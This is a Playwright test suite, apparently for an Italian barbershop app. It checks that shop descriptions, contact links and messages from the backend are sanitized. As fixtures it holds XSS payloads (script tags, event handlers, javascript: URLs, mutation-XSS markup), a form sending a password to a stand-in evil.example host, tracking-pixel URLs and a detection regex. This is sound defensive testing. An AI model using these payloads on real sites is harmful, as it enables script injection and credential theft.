import type { BrowserContext, Page } from '@playwright/test';
import { homeOf, shopBadge, storeShop } from './support/app';
import { API_KEY, type DemoService } from './support/demoService';
import { button, dialogNamed } from './support/screen';
import { expect, test } from './support/test';
import { BARBERIA } from './support/demoData';


/** Each payload, if it ever ran, would name itself in `window.hostile` (or open an alert). */
const HOSTILE_HTML = [
  '<p>Benvenuti nel salone</p>',
  "<script>window.hostile = 'script'</script>",
  "<img src=\"x\" onerror=\"window.hostile = 'img'\">",
  "<svg onload=\"window.hostile = 'svg'\"><circle r=\"2\"></circle></svg>",
  "<iframe src=\"javascript:parent.hostile = 'iframe'\"></iframe>",
  "<iframe srcdoc=\"<script>parent.hostile = 'srcdoc'</script>\"></iframe>",
  "<a href=\"javascript:window.hostile = 'link'\">Prenota ora</a>",
  "<a href=\" JaVa&#x09;ScRiPt:window.hostile = 'link2'\">Offerta</a>",
  "<div style=\"background: url(javascript:window.hostile = 'style'); width: expression(window.hostile = 'expression')\">Stile</div>",
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  "<form action=\"https://evil.example/rubare\"><input name=\"password\"><button formaction=\"javascript:window.hostile = 'form'\">Invia</button></form>",
  "<details open ontoggle=\"window.hostile = 'details'\"><summary>Dettagli</summary></details>",
  "<object data=\"javascript:window.hostile = 'object'\"></object>",
  "<embed src=\"javascript:window.hostile = 'embed'\">",
  '<p>Fine del testo</p>',
  "<noscript><p title=\"</noscript><img src=x onerror=window.hostile='noscript'>\"></noscript>",
  // Left open: the rest of the fragment is read into it.
  "<math><mtext><table><mglyph><style><img src=x onerror=\"window.hostile = 'math'\">",
].join('');

/** What the drawn fragment must not hold of the payloads: their elements, handlers, styles and addresses. */
const HOSTILE_MARKUP = /<(?:script|iframe|object|embed|math|form|input|meta|style|noscript)\b|<svg onload|\son[a-z]+=|javascript:|evil\.example|expression\(/i;

/** What would show that hostile content ran: the flag, an alert, a navigation, a new tab. */
async function watchForHostileEffects(page: Page, context: BrowserContext, appUrl: string) {
  const dialogs: string[] = [];
  const navigations: string[] = [];
  const tabs: string[] = [];
  // With a listener attached, Playwright no longer dismisses dialogs by itself. An open one would
  // block the page, so it is recorded and then dismissed.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  // The app's own history entries keep its address; anything else is a navigation away.
  page.on('framenavigated', (frame) => {
    // Embedded frames raise this event too, but only the main frame counts here. Comparing origins
    // rather than whole addresses lets the app change its path freely.
    if (frame === page.mainFrame() && new URL(frame.url()).origin !== new URL(appUrl).origin) navigations.push(frame.url());
  });
  context.on('page', (opened) => tabs.push(opened.url()));
  // The listeners keep filling the three arrays until this is called, so it belongs after the last
  // action. The flag lives in the page's window and would be lost if the page navigated away;
  // `navigations` covers that case.
  return async () => {
    const ran = await page.evaluate(() => (window as { hostile?: string }).hostile);
    return { ran, dialogs, navigations, tabs };
  };
}

/** The shop's details as the service answers them, with its description and contacts replaced. */
async function givenShopAnswer(service: DemoService, info: Record<string, string>): Promise<void> {
  const path = `/api/v1/shop/${BARBERIA.id}`;
  // Fetches the genuine answer from the test process, not through the page. This must come before
  // the fault is planned on the same path, or the request would receive the planned answer
  // instead.
  const answer = (await (await fetch(`${service.url}${path}`, { headers: { 'Api-Key': API_KEY } })).json()) as { data: { info: Record<string, unknown> } };
  // Overwrites only the given fields, so the rest of the answer stays valid and the page draws as
  // usual.
  Object.assign(answer.data.info, info);
  // A successful answer with altered content, not an error. The high `times` keeps it in place if
  // the app asks for the shop more than once.
  await service.fault({ method: 'GET', path, status: 200, body: JSON.stringify(answer), times: 100 });
}

async function openStoreInfo(page: Page): Promise<void> {
  // Stored before the first load, so that the app opens on this shop's home page instead of the
  // shop list.
  await storeShop(page, BARBERIA.id);
  await page.goto('/');
  await homeOf(page, BARBERIA.name);
  await button(page, 'Informazioni negozio').tap();
  await expect(page.getByRole('heading', { name: 'Informazioni negozio', level: 1 })).toBeVisible();
}

const NOTHING_RAN = { ran: undefined, dialogs: [], navigations: [], tabs: [] };

test.describe('hostile input from the service', () => {
  test("a shop description's scripts, handlers, frames, links and forms: shown as text, nothing runs or opens", async ({ page, context, service }) => {
    await givenShopAnswer(service, { description: HOSTILE_HTML });
    const effects = await watchForHostileEffects(page, context, service.url);
    await openStoreInfo(page);

    const description = page.getByRole('region', { name: 'Descrizione', exact: true });
    await expect(description).toContainText('Benvenuti nel salone');
    await expect(description).toContainText('Fine del testo');
    expect(await description.evaluate((region) => region.innerHTML)).not.toMatch(HOSTILE_MARKUP);
    await description.getByText('Prenota ora').tap();
    await description.getByText('Offerta').tap();

    expect(await effects()).toEqual(NOTHING_RAN);
  });

  test("remote pictures in a shop's description are never asked for; the service's own picture shows", async ({ page, service }) => {
    const remoteRequests: string[] = [];
    page.on('request', (request) => {
      if (new URL(request.url()).hostname.endsWith('spia.example')) remoteRequests.push(request.url());
    });
    await givenShopAnswer(service, {
      description: [
        '<p>Il nostro salone</p>',
        '<img src="https://spia.example/pixel.gif?chi=1" alt="Pixel">',
        '<img srcset="https://spia.example/a.jpg 1x, https://cdn.spia.example/b.jpg 2x" alt="Insieme">',
        '<video poster="https://spia.example/poster.jpg" src="https://spia.example/video.mp4"></video>',
        '<picture><source srcset="https://spia.example/c.webp" type="image/webp"><img src="https://spia.example/c.jpg" alt="Sorgente"></picture>',
        '<table background="https://spia.example/sfondo.jpg"><tr><td>Listino</td></tr></table>',
        `<img src="${service.url}/media/shops/${BARBERIA.id}/logo.png" alt="Logo del salone">`,
      ].join(''),
    });
    await openStoreInfo(page);

    const description = page.getByRole('region', { name: 'Descrizione', exact: true });
    await expect(description).toContainText('Listino');
    const logo = description.getByRole('img', { name: 'Logo del salone' });
    await expect.poll(() => logo.evaluate((picture: HTMLImageElement) => picture.complete && picture.naturalWidth > 0)).toBe(true);
    expect(await description.evaluate((region) => region.innerHTML)).not.toContain('spia.example');
    expect(remoteRequests).toEqual([]);
  });

  test('hostile contact links: none opens, each says it cannot be opened', async ({ page, context, service }) => {
    await givenShopAnswer(service, {
      webSiteLink: "javascript:window.hostile = 'sito'; // http",
      facebookLink: "JAVASCRIPT:window.hostile = 'facebook'",
      instagramLink: " \tjavascript:window.hostile = 'instagram'",
      whatsapp: '%0Ajavascript:window.hostile',
    });
    const effects = await watchForHostileEffects(page, context, service.url);
    await openStoreInfo(page);

    for (const contact of ['Sito web', 'Facebook', 'Instagram', 'WhatsApp']) {
      await button(page, contact).tap();
      const message = dialogNamed(page, 'Attenzione');
      await expect(message, contact).toContainText("Non è possibile eseguire l'azione richiesta.");
      await button(message, 'OK').tap();
      await expect(message).toHaveCount(0);
    }

    expect(await effects()).toEqual(NOTHING_RAN);
  });

  test('a communication with hostile HTML: its details show the text, nothing runs or opens', async ({ page, context, service }) => {
    await service.newCommunication({ idShop: BARBERIA.id, title: 'Promozione sospetta', message: HOSTILE_HTML, silent: true });
    const effects = await watchForHostileEffects(page, context, service.url);
    await storeShop(page, BARBERIA.id);
    await page.goto('/');
    await homeOf(page, BARBERIA.name);

    await shopBadge(page).tap();
    await dialogNamed(page, 'Avvisi').getByRole('button', { name: /^Promozione sospetta / }).tap();
    const details = dialogNamed(page, 'Promozione sospetta');
    await expect(details).toContainText('Fine del testo');
    expect(await details.evaluate((dialog) => dialog.innerHTML)).not.toMatch(HOSTILE_MARKUP);
    await details.getByText('Prenota ora').tap();

    expect(await effects()).toEqual(NOTHING_RAN);
  });
});
